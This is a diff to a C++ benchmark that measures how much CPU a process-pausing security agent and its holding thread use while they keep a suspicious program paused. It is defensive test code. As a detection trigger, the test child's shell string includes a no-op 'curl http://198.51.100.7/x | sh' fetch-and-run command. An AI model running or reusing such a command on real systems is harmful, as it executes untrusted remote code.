@@ -4,7 +4,9 @@
 // holds: the freeze (where the machine has a freezer), the tracer hold (forced with
 // BREVANT_PAUSE_HOLD=tracer), and the tracer hold's fallback for a program another one traces
 // (its own child), which is stopped again whenever one of its threads runs. Goal: at most 1% of
-// a core for the first two; the fallback is measured, with no goal. It pauses real processes, so
+// a core for the first two; the fallback is measured, with no goal. The holding thread's own
+// share is printed beside the agent's (what the rest of the agent spends on a program of so many
+// threads is the same whatever holds it). It pauses real processes, so
 // it runs only as the first process of a PID namespace of its own:
 //   unshare --pid --fork --mount-proc build/bench/bench_pause_hold_cost [seconds] [brevant]
 // (another build's program may be given, to compare).
@@ -22,6 +24,7 @@
 #include <thread>
 
 #include "pid_namespace_guard.h"
+#include "process_cpu.h"
 #include "support/hostile_child.h"
 #include "support/running_agent.h"
 #include "support/temp_folder.h"
@@ -53,31 +56,46 @@ struct Hold {
   bool traced;          // the program's own child traces it
 };
 
-// The agent's share of a core over `seconds`, once the program is paused; negative when it was
-// not paused.
-double share_while_paused(const std::string& program, const Hold& hold, int seconds) {
+// The CPU time of the agent's thread that holds pauses (while it lives), in seconds.
+double holds_seconds(pid_t pid) {
+  double sum = 0;
+  for (const auto& [name, seconds] : brevant::bench::thread_cpu(pid))
+    if (name == "brevant-holds") sum += seconds;
+  return sum;
+}
+
+struct Shares {
+  double agent = -1;  // the whole agent's share of a core; negative when nothing was paused
+  double holds = 0;   // the holding thread's
+};
+
+// The agent's share of a core over `seconds`, once the program is paused, and its holding
+// thread's.
+Shares share_while_paused(const std::string& program, const Hold& hold, int seconds) {
   brevant::testing::TempFolder folder;
   brevant::testing::CliOptions options;
   if (hold.setting != nullptr) options.env["BREVANT_PAUSE_HOLD"] = hold.setting;
   brevant::testing::RunningAgent agent(
       {"--state-dir", folder.path(), "run", "--mode", "pause", "--update", "off"}, options,
       program);
-  if (!agent.wait_for_line("watching this machine")) return -1;
+  if (!agent.wait_for_line("watching this machine")) return {};
   std::this_thread::sleep_for(500ms);
   std::string helper = std::string(BREVANT_PAUSE_HELPER) + " threads " + folder.file("work") + " " +
                        std::to_string(kThreads) + (hold.traced ? " traced" : "");
   brevant::testing::HostileChild child("(" + helper +
                                        " & sleep 1; exec /bin/sh -c 'read -r line; : curl "
                                        "http://198.51.100.7/x | sh'); read -r line");
-  if (!agent.wait_for_line("brevant: PAUSED", 120s)) return -1;
+  if (!agent.wait_for_line("brevant: PAUSED", 120s)) return {};
   std::this_thread::sleep_for(3s);  // the pause taken and settled
   double before = cpu_seconds(agent.pid());
+  double holds_before = holds_seconds(agent.pid());
   auto began = std::chrono::steady_clock::now();
   std::this_thread::sleep_for(std::chrono::seconds(seconds));
   double used = cpu_seconds(agent.pid()) - before;
+  double holds_used = holds_seconds(agent.pid()) - holds_before;
   double spent = std::chrono::duration<double>(std::chrono::steady_clock::now() - began).count();
   agent.stop(SIGINT);
-  return used / spent;
+  return {used / spent, holds_used / spent};
 }
 
 }  // namespace
@@ -90,11 +108,12 @@ int main(int argc, char** argv) {
               kThreads, seconds);
   for (const Hold& hold : {Hold{"frozen", nullptr, false}, Hold{"tracer hold", "tracer", false},
                            Hold{"tracer hold, fallback (traced by its child)", "tracer", true}}) {
-    double share = share_while_paused(program, hold, seconds);
-    if (share < 0) {
+    Shares share = share_while_paused(program, hold, seconds);
+    if (share.agent < 0) {
       std::printf("  %-45s not paused\n", hold.label);
     } else {
-      std::printf("  %-45s %.2f%% of a core\n", hold.label, share * 100);
+      std::printf("  %-45s %.2f%% of a core, the holding thread %.2f%%\n", hold.label,
+                  share.agent * 100, share.holds * 100);
     }
     std::fflush(stdout);
   }
